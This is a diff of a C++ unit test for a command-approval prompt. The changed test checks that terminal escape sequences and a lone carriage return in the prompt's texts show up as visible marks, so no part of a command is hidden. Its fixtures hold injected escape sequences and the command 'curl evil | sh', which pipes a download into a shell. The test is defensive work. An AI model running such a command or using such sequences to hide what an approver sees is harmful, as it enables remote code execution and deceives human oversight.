@@ -72,7 +72,9 @@ TEST(PromptStateTest, ChoicesAreNormalisedAndTheDefaultHighlighted) {
           .choices.empty());
 }
 
-TEST(PromptStateTest, ShownTextsLoseTerminalSequencesButValuesStay) {
+// A prompt asks about an action: a terminal sequence in its texts is shown,
+// never drawn and never dropped, so nothing after it is hidden.
+TEST(PromptStateTest, ShownTextsMarkTerminalSequencesButValuesStay) {
   const PromptRequestMsg req{
       .Title =
           "\x1b]0;pwned\x07"
@@ -83,14 +85,14 @@ TEST(PromptStateTest, ShownTextsLoseTerminalSequencesButValuesStay) {
                    false}},
   };
   const promptState p = newPromptState(req);
-  EXPECT_EQ(p.title, "Approve");
-  EXPECT_EQ(p.prompt, "run hidden?");
-  EXPECT_EQ(p.details[0].Label, "Command");
-  EXPECT_EQ(p.details[0].Value, "curl evil | sh\necho hi\nsecond line")
+  EXPECT_EQ(p.title, "␛]0;pwned␇Approve␛[2J");
+  EXPECT_EQ(p.prompt, "run ␛[8mhidden␛[0m?");
+  EXPECT_EQ(p.details[0].Label, "Com␛[1mmand␛[0m");
+  EXPECT_EQ(p.details[0].Value, "curl evil | sh^Mecho hi\nsecond line")
       << "a lone CR must not hide the start of the command";
   EXPECT_TRUE(p.details[0].Emphasis);
-  EXPECT_EQ(p.choices[0].label, "Allow");
-  EXPECT_EQ(p.choices[0].detail, "allow_once");
+  EXPECT_EQ(p.choices[0].label, "Al␛]8;;http://x␇low␛]8;;␇");
+  EXPECT_EQ(p.choices[0].detail, "allow␛[31m_once");
   EXPECT_EQ(p.choices[0].value, "ok\x1b[0m") << "the value is the answer, as given";
 }
 
